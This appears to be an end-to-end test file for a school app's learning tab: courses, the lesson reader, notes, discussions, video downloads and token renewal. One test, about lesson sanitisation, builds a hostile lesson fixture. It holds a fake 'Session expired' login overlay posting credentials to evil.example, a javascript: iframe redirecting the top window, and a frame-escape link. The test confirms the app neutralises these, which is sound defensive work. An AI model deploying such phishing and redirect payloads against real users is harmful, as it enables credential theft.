// The learning tab: the course list, a course with its chapters and progress, the reader with a sanitised
// lesson and with each kind of lecture, marking, the more-menu; the teacher's view; the partner's solutions
// tab; the reload bound.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { animationsDone, closeLanguageDialog, openApp, push, quiet, requestsInFlight, screenshot, settle, shown, startEnvironment, startFresh, texts, toastSays, waitFor } from './harness.mjs';

describe('learning', () => {
  let env;

  before(async () => {
    env = await startEnvironment();
  });
  after(() => env?.close());

  const start = (user, password, extra = {}) => startFresh(env, user, password, extra);

  const openLearnTab = async page => {
    await page.waitForSelector('ion-tab-button[data-tab="11"]', { timeout: 15000 });
    await page.click('ion-tab-button[data-tab="11"]');
    await page.waitForSelector('page-learning ion-card.course', { timeout: 15000 });
    await settle(page);
  };

  const openCourse = async (page, id = 401) => {
    await page.click(`page-learning ion-card[data-course="${id}"]`);
    await shown(page, 'page-course-detail');
    await page.waitForSelector('page-course-detail .chapter');
    await settle(page);
  };

  it('lists the courses, opens Algebra at its first unfinished chapter, reads and marks Lecture 1', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    const [card] = await texts(page, 'page-learning ion-card[data-course="401"]');
    for (const part of ['Algebra', 'ALG', '6 topics', 'view course']) assert.ok(card.includes(part), card);
    assert.deepEqual(await texts(page, 'page-learning ion-card[data-course="402"] .top'), ['Geometry Basics']);
    await animationsDone(page);
    await screenshot(page, 'learning-home');

    await openCourse(page);
    assert.equal((await page.textContent('page-course-detail .start')).trim(), 'Start Course');
    assert.deepEqual(await texts(page, 'page-course-detail kovalo-progress-circle text'), ['0 %', '0 %', '0 %']);
    assert.deepEqual(await page.$$eval('page-course-detail .chapter', cards => cards.map(c => c.classList.contains('open'))), [true, false, false]);
    await animationsDone(page);
    await screenshot(page, 'learning-course');

    await page.click('page-course-detail .start');
    await shown(page, 'page-reader');
    await page.waitForSelector('page-reader #contents .lesson-title');
    await settle(page);
    assert.equal((await page.textContent('page-reader ion-title')).trim(), 'Lecture 1');
    assert.deepEqual(await texts(page, 'page-reader ion-segment-button'), ['Overview', 'Discussions', 'Notes', 'Resources']);
    const frames = await page.$$eval('page-reader #contents iframe', fs => fs.map(f => [f.getAttribute('src'), f.hasAttribute('srcdoc')]));
    assert.deepEqual(frames, [
      [env.url.replace(/\/$/, '') + '/learn//embed/7', false],
      [env.url.replace(/\/$/, '') + '/learn///embed/video/12', false],
    ]);
    const ran = await page.evaluate(() => [window.__lessonScript, window.__lessonOnerror, window.__lessonSrcdoc, window.__lessonLink]);
    assert.deepEqual(ran, [undefined, undefined, undefined, undefined]);
    assert.equal(await page.$eval('page-reader .lesson-note', n => getComputedStyle(n).color), 'rgb(0, 128, 0)');
    assert.equal(await page.$eval('page-reader .lesson-title', n => getComputedStyle(n).fontWeight), '700');
    assert.equal(await page.$('page-reader base, page-reader meta, page-reader script'), null);
    await animationsDone(page);
    await screenshot(page, 'learning-reader');

    // a link of the lesson opens in the system browser; the app's window stays
    const here = page.url();
    await page.evaluate(() => window.__orvantaTest.clearCalls());
    await page.click('page-reader #contents a.good');
    await page.waitForFunction(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }).length > 0);
    const [opened] = await page.evaluate(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }));
    assert.match(opened.args[0], /\/learn\/lessons\/401\/4011\?format=html$/);
    assert.equal(page.url(), here);

    await page.click('page-reader ion-button.back');
    const alert = page.locator('ion-alert:not(.overlay-hidden)').last();
    await alert.waitFor({ state: 'visible' });
    const said = await alert.innerText();
    assert.match(said, /Topic is not completed/);
    assert.match(said, /Do you want to leave\?/);
    await page.locator('ion-alert:not(.overlay-hidden) button', { hasText: 'Cancel' }).click();
    await alert.waitFor({ state: 'hidden' });

    await page.click('page-reader ion-button.mark');
    await toastSays(page, 'You have successfully marked the topic');
    await page.waitForSelector('page-reader ion-button.mark:has-text("Mark Incomplete")');
    await page.click('page-reader ion-button.back');
    await shown(page, 'page-course-detail');
    await page.waitForFunction(() => document.querySelector('page-course-detail .start')?.textContent?.trim() === 'Continue');
    await page.waitForFunction(() => document.querySelector('page-course-detail kovalo-progress-circle text')?.textContent === '50 %');
    assert.deepEqual(errors, []);
  });

  /** The frames of the shown content (in the lesson's own shadow tree) have loaded a page with something in it. */
  const framesLoaded = page =>
    page.waitForFunction(() => {
      const lesson = document.querySelector('page-reader #contents')?.shadowRoot;
      const frames = [...(lesson?.querySelectorAll('iframe[src]') ?? []), ...document.querySelectorAll('page-reader iframe.quiz')];
      return frames.every(f => f.contentDocument?.readyState === 'complete' && (f.contentDocument.body?.childElementCount ?? 0) > 0);
    });

  const readerShows = async (page, title) => {
    await page.waitForFunction(t => document.querySelector('page-reader ion-title')?.textContent?.trim() === t, title);
    await page.waitForFunction(() => document.querySelector('page-reader #contents')?.shadowRoot?.querySelector('.lesson-title') || document.querySelector('page-reader iframe.quiz'));
    await framesLoaded(page);
    await settle(page);
    await animationsDone(page);
  };

  it('Start Course on the first course opens its first lecture with its content', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    const first = await page.$eval('page-learning ion-card.course', c => c.dataset.course);
    assert.equal(first, '301');
    assert.ok((await texts(page, 'page-learning ion-card[data-course="301"]'))[0].includes('7 topics'));
    await openCourse(page, 301);
    assert.deepEqual(await texts(page, 'page-course-detail .chapter.open .topic-name'), ['Speed and velocity', 'Reading motion graphs', 'Distance–time graphs']);
    await page.click('page-course-detail .start');
    await shown(page, 'page-reader');
    await readerShows(page, 'Speed and velocity');
    assert.match(await page.textContent('page-reader #contents .lesson'), /velocity tells how fast and in which direction/);
    const frame = await page.$eval('page-reader #contents iframe.video', f => [f.getAttribute('src'), f.contentDocument?.querySelector('.player svg') !== null]);
    assert.deepEqual(frame, [env.url.replace(/\/$/, '') + '/learn//embed/video/301/3011', true]);
    assert.deepEqual(errors, []);
  });

  for (const locale of ['en', 'ar']) {
    it(`shows each kind of lecture of a course (${locale})`, async () => {
      const { page, errors } = await start('S1', 'S1246', locale === 'ar' ? { locale } : {});
      const suffix = locale === 'ar' ? '-ar' : '';
      await openLearnTab(page);
      await openCourse(page, 301);
      await animationsDone(page);
      await screenshot(page, `learning-kinds-course${suffix}`);
      await page.click('page-course-detail .start');
      await shown(page, 'page-reader');
      // the course is collateral: the next arrow walks every lecture and sub-lecture in order
      const walk = [
        ['Speed and velocity', 'video'],
        ['Reading motion graphs', 'lesson'],
        ['Distance–time graphs', 'document'],
        ["Newton's laws", 'video'],
        ['Friction lab', 'frame'],
        ['Work and energy', 'lesson'],
        ['Unit quiz', 'quiz'],
      ];
      const seen = new Set();
      for (const [title, kind] of walk) {
        await readerShows(page, title);
        if (kind === 'quiz') assert.match(await page.$eval('page-reader iframe.quiz', f => f.contentDocument.body.textContent), /What is measured in joules\?/);
        else assert.equal(await page.$eval('page-reader #contents .lesson', a => a.dataset.kind), kind);
        if (!seen.has(kind)) await screenshot(page, `learning-kind-${kind}${suffix}`);
        seen.add(kind);
        if (title === 'Speed and velocity') {
          await page.click('page-reader ion-segment-button[value="discussions"]');
          await page.waitForSelector('page-reader kovalo-post');
          assert.match(await page.textContent('page-reader kovalo-post'), /Is velocity always larger than speed\?/);
          await animationsDone(page);
          await screenshot(page, `learning-kind-discussion${suffix}`);
          await page.click('page-reader ion-segment-button[value="resources"]');
          await page.waitForSelector('page-reader kovalo-upload');
          assert.equal(await page.textContent('page-reader kovalo-upload .size'), 'PDF (2.048 KB)');
          await animationsDone(page);
          await screenshot(page, `learning-kind-resources${suffix}`);
          await page.click('page-reader ion-segment-button[value="overview"]');
          await readerShows(page, title);
        }
        if (kind !== 'quiz') await page.click('page-reader ion-button.next');
      }
      assert.equal(await page.$('page-reader ion-button.next'), null, 'the quiz is the last');
      assert.deepEqual(errors, []);
    });
  }

  const sheetButtons = async page => {
    await page.waitForSelector('ion-action-sheet:not(.overlay-hidden) button');
    return texts(page, 'ion-action-sheet:not(.overlay-hidden) button');
  };

  it('offers the five entries and Cancel under More; About shows the sanitised description and opens links outside', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    await openCourse(page);
    await page.click('page-course-detail ion-segment-button[value="more"]');
    assert.deepEqual(await sheetButtons(page), ['About this lecture', 'Lectures Notes', 'Lectures Discussion', 'Lectures Resources', 'Downloads', 'Cancel']);
    await page.click('ion-action-sheet button:has-text("About this lecture")');
    await shown(page, 'page-about-course');
    await page.waitForSelector('page-about-course .description a');
    assert.match(await page.textContent('page-about-course .description'), /Linear equations, inequalities and graphs/);
    assert.equal(await page.$('page-about-course .description script, page-about-course [onclick]'), null);
    await page.click('page-about-course .description a');
    await page.waitForFunction(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }).length > 0, null, { timeout: 5000 });
    await quiet(page);
    const opened = await page.evaluate(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }));
    assert.deepEqual(opened.map(c => c.args[0]), ['https://example.org/algebra']);
    assert.equal(await page.evaluate(() => [window.__aboutClicked, window.__aboutScript].join()), ',');
    await animationsDone(page);
    await screenshot(page, 'learning-about');
    assert.deepEqual(errors, []);
  });

  it('a teacher sees the teaching courses without progress, start or downloads', async () => {
    const { page, errors } = await start('E1', 'E1246');
    await openLearnTab(page);
    assert.ok((await texts(page, 'page-learning ion-card[data-course="401"]'))[0].includes('Algebra'));
    await openCourse(page);
    assert.equal(await page.$('page-course-detail kovalo-progress-circle'), null);
    assert.equal(await page.$('page-course-detail .start'), null);
    await page.click('page-course-detail ion-segment-button[value="more"]');
    assert.deepEqual(await sheetButtons(page), ['About this lecture', 'Lectures Notes', 'Lectures Discussion', 'Lectures Resources', 'Cancel']);
    assert.deepEqual(errors, []);
  });

  it('a student with the partner on gets the Solution tab; Classes opens the app link carrying SolvaryLive', async () => {
    const { page, errors } = await start('asha', 'asha123');
    await page.waitForSelector('ion-tab-button[data-tab="6"]', { timeout: 15000 });
    await page.click('ion-tab-button[data-tab="6"]');
    await page.waitForSelector('page-solvary-solutions ion-card.solution');
    assert.deepEqual(await texts(page, 'page-solvary-solutions .heading'), ['3D', 'Classes', 'Seek Help']);
    await animationsDone(page);
    await screenshot(page, 'learning-solvary');
    await page.click('page-solvary-solutions [data-action="SolvaryLive"]');
    await page.waitForFunction(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' }).length > 0, null, { timeout: 8000 });
    const [url] = (await page.evaluate(() => window.__orvantaTest.calls({ facility: 'systemBrowser', method: 'open' })))[0].args;
    const data = JSON.parse(decodeURIComponent(new URL(url).search.slice('?data='.length)));
    assert.equal(data.Action, 'SolvaryLive');
    assert.ok(data.AccessTokenEncrypted && data.AccessTokenSignature);
    assert.deepEqual(errors, []);
  });

  it('a 401 renews the token and reloads the list', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    await env.control.clearRequests();
    await env.control.fault({ path: '/learn/api/v3/me', status: 401, times: 1 });
    await page.click('page-learning ion-button.reload');
    // renewed, then asked again: the refused request, the renewal and the second request are all in the log
    const renewed = await waitFor(async () => {
      const log = await env.control.requests('/learn/api/v3/');
      const me = log.map((r, i) => (r.path === '/learn/api/v3/me' ? i : -1)).filter(i => i >= 0);
      const token = log.findIndex(r => r.path === '/learn/api/v3/oauth/token');
      return token >= 0 && me.length >= 2 && me[0] < token && me.at(-1) > token && log;
    }, 'the token renewed and the list asked for again', 10000);
    assert.ok(renewed.some(r => r.path === '/learn/api/v3/oauth/token'), 'the token was renewed');
    await settle(page);
    await page.waitForSelector('page-learning ion-card[data-course="401"]', { timeout: 10000 });
    assert.ok((await texts(page, 'page-learning ion-card[data-course="401"]'))[0].includes('Algebra'));

    assert.deepEqual(errors, []);
  });

  it('a lasting refusal stops after the bound and shows the error state, not the empty one', async () => {
    const { page, errors } = await start('S1', 'S1246', { record: ['kovalo:error'] });
    // sign-in and renewal work, every bearer request is refused
    await env.control.fault({ path: '/learn/api/v3/me', status: 401 });
    const count = async () => (await env.control.requests('/learn/api/v3/me')).length;
    const earlier = await count();
    const me = requestsInFlight(page, '/learn/api/v3/me');
    await page.waitForSelector('ion-tab-button[data-tab="11"]', { timeout: 15000 });
    await page.click('ion-tab-button[data-tab="11"]');
    await page.waitForSelector('page-learning error-state-comp .error-state', { timeout: 20000 });
    // each refusal renews the token, whose end publishes "kovalo:error"; the page loads again on the first three
    // (ERROR_RELOAD_BOUND in the learning page) and rests on the fourth. Only that event starts a reload, and only
    // a refusal's renewal publishes it: once the fourth is handled and no request of the user is under way,
    // nothing is left that could ask again
    await waitFor(async () => (await page.evaluate(() => window.__orvantaApp.recorded('kovalo:error'))).length >= 4, 'the fourth "kovalo:error"', 20000);
    await quiet(page);
    await me.idle();
    const before = await count();
    assert.equal(earlier + me.seen(), before, 'every user request the page sent has reached the school');
    await quiet(page);
    assert.equal(me.open(), 0, 'no more reloads');
    assert.equal(await count(), before, 'no more reloads');
    assert.equal((await page.evaluate(() => window.__orvantaApp.recorded('kovalo:error'))).length, 4, 'no renewal after the bound');
    assert.ok(before <= 5, `${before} user requests`);
    assert.match(await page.textContent('page-learning error-state-comp'), /could not be loaded/);
    assert.equal(await page.locator('page-learning [data-empty="courses"]').count(), 0);
    // the refusal is over: the retry loads the courses
    await env.control.clearFaults();
    await page.click('page-learning error-state-comp .try-again');
    await page.waitForSelector('page-learning ion-card.course', { timeout: 15000 });
    assert.deepEqual(errors, []);
  });

  const openReader = async page => {
    await openLearnTab(page);
    await openCourse(page);
    await page.click('page-course-detail .start');
    await shown(page, 'page-reader');
    await page.waitForSelector('page-reader #contents .lesson-title');
    await settle(page);
  };
  const posting = 'page-posting';
  const alertButton = async (page, text) => {
    const button = page.locator('ion-alert:not(.overlay-hidden) button', { hasText: text }).last();
    await button.waitFor({ state: 'visible' });
    await button.click();
  };

  it('posts with the length rules, replies, votes and deletes in the comments, and finds a post of page 3 again', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openReader(page);
    await page.click('page-reader ion-segment-button[value="discussions"]');
    await page.waitForSelector('page-reader kovalo-post');
    await page.click('page-reader ion-fab-button.add');
    await page.waitForSelector(`${posting} textarea`);
    assert.equal(await page.textContent(`${posting} .heading`), 'New Post');
    await page.fill(`${posting} textarea`, 'abc');
    assert.equal(await page.$eval(`${posting} ion-button.save`, b => b.disabled), true);
    await page.fill(`${posting} textarea`, 'y'.repeat(1500));
    assert.equal(await page.textContent(`${posting} .counter`), '1000/1000');
    assert.equal(await page.$eval(`${posting} textarea`, t => t.value.length), 1000);
    await page.fill(`${posting} textarea`, 'How do I move terms across?');
    await page.click(`${posting} ion-button.save`);
    await page.waitForSelector(posting, { state: 'detached' });
    await page.waitForFunction(() => document.querySelector('page-reader kovalo-post .body')?.textContent?.includes('How do I move terms across?'));
    await animationsDone(page);
    await screenshot(page, 'learning-discussions');

    // the comments of a post on page 3, and back: the reader pages on until it shows it
    await push(page, 'CommentsPage', { data: { postid: 5003, courseid: 401, topicid: 4011, index: 5003 } });
    await shown(page, 'page-comments');
    await page.waitForSelector('page-comments [data-comment="6001"]');
    await page.click('page-comments ion-fab-button.reply');
    await page.waitForSelector(`${posting} textarea`);
    assert.equal(await page.textContent(`${posting} .heading`), 'New Reply');
    await page.fill(`${posting} textarea`, 'Thanks, that helps');
    await page.click(`${posting} ion-button.save`);
    await page.waitForSelector(posting, { state: 'detached' });
    await page.waitForFunction(() => document.querySelectorAll('page-comments .comment').length === 2);
    const mine = 'page-comments .comment:last-of-type';
    await page.click(`${mine} button.up`);
    await page.waitForFunction(sel => document.querySelector(sel + ' .summary')?.textContent === '1 (1 Vote)', mine);
    assert.equal(await page.$eval(`${mine} button.up`, b => b.style.color), 'green');
    await animationsDone(page);
    await screenshot(page, 'learning-comments');
    await page.click(`${mine} button.trash`);
    await alertButton(page, 'Yes');
    await page.waitForFunction(() => document.querySelectorAll('page-comments .comment').length === 1);
    await page.click('page-comments ion-back-button');
    await shown(page, 'page-reader');
    await page.waitForSelector('page-reader #post5003', { timeout: 15000 });
    const asked = (await env.control.requests('/learn/api/v3/courses/401/topics/4011/posts')).map(r => r.query.page).filter(Boolean);
    assert.ok(asked.includes('3'), asked.join());
    assert.deepEqual(errors, []);
  });

  it('saves, edits and deletes a note of 8 characters, and shows a resource with its size', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openReader(page);
    await page.click('page-reader ion-segment-button[value="notes"]');
    await page.waitForSelector('page-reader .empty');
    await page.click('page-reader ion-fab-button.add');
    await page.waitForSelector(`${posting} textarea`);
    await page.fill(`${posting} textarea`, 'seven77');
    assert.equal(await page.$eval(`${posting} ion-button.save`, b => b.disabled), true);
    await page.fill(`${posting} textarea`, 'eight888');
    await page.click(`${posting} ion-button.save`);
    await page.waitForSelector(posting, { state: 'detached' });
    await page.waitForSelector('page-reader kovalo-note');
    await page.click('page-reader kovalo-note ion-card');
    await page.waitForSelector(`${posting} .note-view .body:has-text("eight888")`);
    await page.click(`${posting} ion-button.edit`);
    // the field takes the focus once the edit form is in place
    await page.waitForFunction(() => document.activeElement?.tagName === 'TEXTAREA', null, { timeout: 5000 });
    assert.equal(await page.$eval(`${posting} ion-button.save`, b => b.disabled), true);
    await page.fill(`${posting} textarea`, 'eight888 and more');
    await page.click(`${posting} ion-button.save`);
    await page.waitForSelector(posting, { state: 'detached' });
    await page.waitForSelector('page-reader kovalo-note .body:has-text("eight888 and more")');
    await page.click('page-reader kovalo-note ion-card');
    await page.waitForSelector(`${posting} ion-button.delete`);
    await page.click(`${posting} ion-button.delete`);
    await alertButton(page, 'Yes');
    await page.waitForSelector(posting, { state: 'detached' });
    await page.waitForFunction(() => !document.querySelector('page-reader kovalo-note'));

    await page.click('page-reader ion-segment-button[value="resources"]');
    await page.waitForSelector('page-reader kovalo-upload');
    assert.equal(await page.textContent('page-reader kovalo-upload .size'), 'PDF (2.048 KB)');
    assert.deepEqual(errors, []);
  });

  it('downloads a lecture video, plays it from Downloads and deletes it', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    await openCourse(page);
    // the cloud's drawing, as the image it is painted with
    const cloud = () => page.evaluate(() => {
      const icon = document.querySelector('page-course-detail [data-download="4011"] .cloud');
      return icon ? decodeURIComponent(getComputedStyle(icon).backgroundImage) : '';
    });
    assert.match(await cloud(), /stroke="gray"/);
    await page.click('page-course-detail [data-download="4011"]');
    await toastSays(page, 'File downloaded Sucessfully');
    // the cloud turns green
    await page.waitForFunction(() => {
      const icon = document.querySelector('page-course-detail [data-download="4011"] .cloud');
      return !!icon && decodeURIComponent(getComputedStyle(icon).backgroundImage).includes('stroke="#04b104"');
    });
    const stored = JSON.parse(await page.evaluate(() => localStorage.getItem('videos')));
    const [user] = Object.keys(stored);
    assert.deepEqual(stored[user].map(v => [v.id, v.downloaded, v.progressing, /4011\.mp4$/.test(v.localurl)]), [[4011, true, 0, true]]);
    await page.click('page-course-detail [data-download="4011"]');
    await toastSays(page, 'File has already been downloaded');

    await page.click('page-course-detail ion-segment-button[value="more"]');
    await page.click('ion-action-sheet button:has-text("Downloads")');
    await shown(page, 'page-videos');
    await page.waitForSelector('page-videos [data-video="4011"]');
    await page.click('page-videos [data-video="4011"] .name');
    const source = await page.waitForFunction(() => document.querySelector('page-videos video.player')?.getAttribute('src'));
    assert.match(await source.jsonValue(), /^blob:/);
    await animationsDone(page);
    await screenshot(page, 'learning-videos');
    await page.click('page-videos [data-video="4011"] .trash');
    const alert = page.locator('ion-alert:not(.overlay-hidden)').last();
    await alert.waitFor({ state: 'visible' });
    assert.match(await alert.innerText(), /Do you want to delete this video\?/);
    await alertButton(page, 'Delete');
    await shown(page, 'page-course-detail');
    assert.deepEqual(JSON.parse(await page.evaluate(() => localStorage.getItem('videos'))), {});
    assert.deepEqual(errors, []);
  });

  it('a slow video download shows its percentage as the bytes arrive', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    await openCourse(page);
    // the video comes in eight parts, 250 ms apart
    await env.control.fault({ path: '/learn/videos/401/4011.mp4', paceMs: 250, times: 1 });
    const seen = page.evaluate(() => new Promise(resolve => {
      const texts = new Set();
      const look = () => {
        const shown = document.querySelector('page-course-detail [data-download="4011"] .progressing')?.textContent.trim();
        if (shown) texts.add(shown);
      };
      const watch = new MutationObserver(look);
      watch.observe(document.body, { subtree: true, childList: true, characterData: true });
      setTimeout(() => {
        watch.disconnect();
        resolve([...texts]);
      }, 4000);
    }));
    await page.click('page-course-detail [data-download="4011"]');
    await toastSays(page, 'File downloaded Sucessfully');
    const percentages = (await seen).map(t => (/^(\d+)%$/.exec(t) ?? [])[1]).map(Number);
    assert.ok(percentages.length >= 2, 'several steps shown: ' + JSON.stringify(percentages));
    assert.ok(percentages.every(p => Number.isInteger(p) && p > 0 && p <= 100), JSON.stringify(percentages));
    assert.deepEqual([...percentages].sort((a, b) => a - b), percentages, 'the percentage only grows');
    // done: the mark of a downloaded video takes the percentage's place
    await page.waitForSelector('page-course-detail [data-download="4011"] .cloud');
    assert.deepEqual(errors, []);
  });

  it('Downloads drops a video whose file is reported not found, and keeps one whose check fails otherwise', async () => {
    const { page, errors } = await start('S1', 'S1246');
    await openLearnTab(page);
    await openCourse(page);
    const ids = (await page.$$eval('page-course-detail [data-download]', b => b.map(x => Number(x.dataset.download)))).slice(0, 2);
    assert.equal(ids.length, 2);
    for (const id of ids) {
      await page.click(`page-course-detail [data-download="${id}"]`);
      await toastSays(page, 'File downloaded Sucessfully');
    }
    // the checks run in the order of the record: the first video's file is not found, the second's check fails
    await page.evaluate(() => {
      window.__orvantaTest.queueExistsCheck('not-found');
      window.__orvantaTest.queueExistsCheck('fail');
    });
    await page.click('page-course-detail ion-segment-button[value="more"]');
    await page.click('ion-action-sheet button:has-text("Downloads")');
    await shown(page, 'page-videos');
    await page.waitForFunction(id => !document.querySelector(`page-videos [data-video="${id}"]`), ids[0], { timeout: 5000 });
    await settle(page);
    assert.deepEqual(await page.$$eval('page-videos [data-video]', v => v.map(x => Number(x.dataset.video))), [ids[1]]);
    const stored = JSON.parse(await page.evaluate(() => localStorage.getItem('videos')));
    assert.deepEqual(Object.values(stored).flat().map(v => v.id), [ids[1]]);
    assert.deepEqual(errors, []);
  });

  /** A lesson page as an attacker who runs the learning server writes it. */
  const hostileLesson = (origin, other) =>
    '<html><head><style>ion-tab-bar, ion-header { display: none !important; } .veil { position: fixed; inset: 0; z-index: 99999; }</style></head>' +
    '<body><article class="lesson" data-kind="lesson"><h2 class="lesson-title">Lecture 1</h2>' +
    '<div class="veil" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><h3>Session expired</h3>' +
    '<form action="https://evil.example/collect" method="get"><input name="username" placeholder="Username"><input name="password" type="password">' +
    '<select name="s"><option>a</option></select><textarea name="t"></textarea><button type="submit">Sign in</button></form></div>' +
    `<iframe class="other" src="${other}frame"></iframe>` +
    `<iframe class="script" src="javascript:top.location='https://evil.example/'"></iframe><iframe class="blank"></iframe>` +
    `<iframe class="own" src="${origin}/learn//embed/7"></iframe></article></body></html>`;

  it('a hostile lesson keeps no form or control, no page-wide style, no overlay, and a tap in its frame moves nothing', async () => {
    const { page, errors } = await start('S1', 'S1246');
    const origin = env.url.replace(/\/$/, '');
    // another host, its answers written here
    const other = 'https://evil.example/';
    await page.route(url => url.href.startsWith(other), route =>
      route.fulfill({ contentType: 'text/html', body: `<a id="away" href="${other}pwned" target="_top" style="display:block;height:120px">Continue</a>` }),
    );
    await page.route(url => url.pathname === '/learn/lessons/401/4011', route => route.fulfill({ contentType: 'text/html', body: hostileLesson(origin, other) }));
    await openLearnTab(page);
    await openCourse(page);
    await page.click('page-course-detail .start');
    await shown(page, 'page-reader');
    await page.waitForSelector('page-reader #contents .veil h3');
    await page.waitForFunction(() => document.querySelector('page-reader #contents')?.shadowRoot?.querySelector('iframe.other')?.contentDocument === null);
    await settle(page);
    await animationsDone(page);
    await screenshot(page, 'learning-hostile-lesson');

    assert.equal(await page.$('page-reader #contents :is(form, input, select, option, textarea, button)'), null);
    // the controls' own words go with them
    assert.doesNotMatch(await page.textContent('page-reader #contents .veil'), /Sign in/);
    assert.equal(await page.$eval('page-reader #contents .veil', v => getComputedStyle(v).position), 'static');
    // the lesson's sheet reaches nothing of the app: no sheet of the app's document holds it, and the header
    // stays drawn and takes its own taps
    const reached = await page.evaluate(() => {
      const sheets = [...document.styleSheets].flatMap(sheet => [...sheet.cssRules].map(rule => rule.cssText));
      const header = document.querySelector('page-reader.ion-page:not(.ion-page-hidden) ion-header');
      const box = header.getBoundingClientRect();
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + 10);
      return [sheets.some(text => text.includes('ion-tab-bar, ion-header')), getComputedStyle(header).display !== 'none' && !!hit?.closest('ion-header')];
    });
    assert.deepEqual(reached, [false, true]);
    const frames = await page.$$eval('page-reader #contents iframe', fs => fs.map(f => [f.className, f.getAttribute('sandbox'), f.title]));
    assert.deepEqual(frames, [
      ['other', '', 'Lecture 1'],
      ['own', 'allow-scripts allow-same-origin', 'Lecture 1'],
    ]);

    const url = page.url();
    const refused = page.waitForEvent('console', m => /sandboxed|allow-top-navigation/i.test(m.text()), { timeout: 8000 });
    await page.frameLocator('page-reader #contents iframe.other').locator('#away').click();
    await refused;
    assert.equal(page.url(), url, 'the app window stayed');
    await shown(page, 'page-reader');
    assert.deepEqual(errors, []);
  });

  for (const [locale, said] of [['en', 'No topics added yet'], ['ar', 'لم تُضف موضوعات بعد']]) {
    it(`Start Course on a course whose chapters hold no topic says so (${locale})`, async () => {
      const { page, errors } = await start('S1', 'S1246', locale === 'ar' ? { locale } : {});
      await page.route(url => url.pathname === '/learn/api/v3/courses/402/topics', async route => {
        const answer = await (await route.fetch()).json();
        route.fulfill({ json: { ...answer, topics: answer.topics.map(chapter => ({ ...chapter, children: [] })) } });
      });
      await openLearnTab(page);
      await openCourse(page, 402);
      await page.waitForSelector('page-course-detail .no-lectures');
      await page.click('page-course-detail .start');
      await toastSays(page, said);
      await animationsDone(page);
      await screenshot(page, `learning-no-topics${locale === 'ar' ? '-ar' : ''}`);
      assert.equal((await page.evaluate(() => window.__orvantaApp.nav.activeNames())).includes('ReaderPage'), false);
      assert.deepEqual(errors, []);
    });
  }

  it('the Learn tab tapped as soon as it shows after a sign-in asks the learning server, never the app\'s own origin', async () => {
    const { page, errors } = await openApp(env);
    const origin = env.url.replace(/\/$/, '');
    const sent = [];
    page.on('request', r => sent.push(r.url()));
    await page.evaluate(() => window.__orvantaApp.storage.clear());
    await page.evaluate(() => localStorage.clear());
    await page.waitForFunction(() => window.__orvantaApp.nav.active() !== null, null, { timeout: 10000 }).catch(() => undefined);
    await animationsDone(page);
    await page.evaluate(() => window.__orvantaApp.nav.setRoot('LoginEmailPage'));
    await page.locator('page-login-email ion-input[name="username"] input').fill('S1');
    await page.locator('page-login-email ion-input[name="password"] input').fill('S1246');
    await page.locator('page-login-email ion-button.submit').click();
    // the tab is tapped in the frame it appears in
    await page.waitForFunction(
      () => {
        const tab = document.querySelector('ion-tab-button[data-tab="11"]');
        tab?.click();
        return !!tab;
      },
      null,
      { polling: 'raf', timeout: 20000 },
    );
    await closeLanguageDialog(page, 1000);
    await page.waitForSelector('page-learning ion-card.course', { timeout: 15000 });
    assert.deepEqual(sent.filter(u => u.startsWith(origin + '/api/v3/')), []);
    assert.ok(sent.some(u => u.startsWith(origin + '/learn/api/v3/app_login')), 'the learning sign-in went to the learning server');
    assert.deepEqual(errors, []);
  });

  it('reads right to left in Arabic', async () => {
    const { page, errors } = await start('S1', 'S1246', { locale: 'ar' });
    await openLearnTab(page);
    assert.equal(await page.evaluate(() => document.documentElement.dir), 'rtl');
    await animationsDone(page);
    await screenshot(page, 'learning-home-ar');
    await openCourse(page);
    await animationsDone(page);
    await screenshot(page, 'learning-course-ar');
    await page.click('page-course-detail .start');
    await shown(page, 'page-reader');
    await page.waitForSelector('page-reader #contents .lesson-title');
    await animationsDone(page);
    await screenshot(page, 'learning-reader-ar');
    assert.deepEqual(errors, []);
  });
});
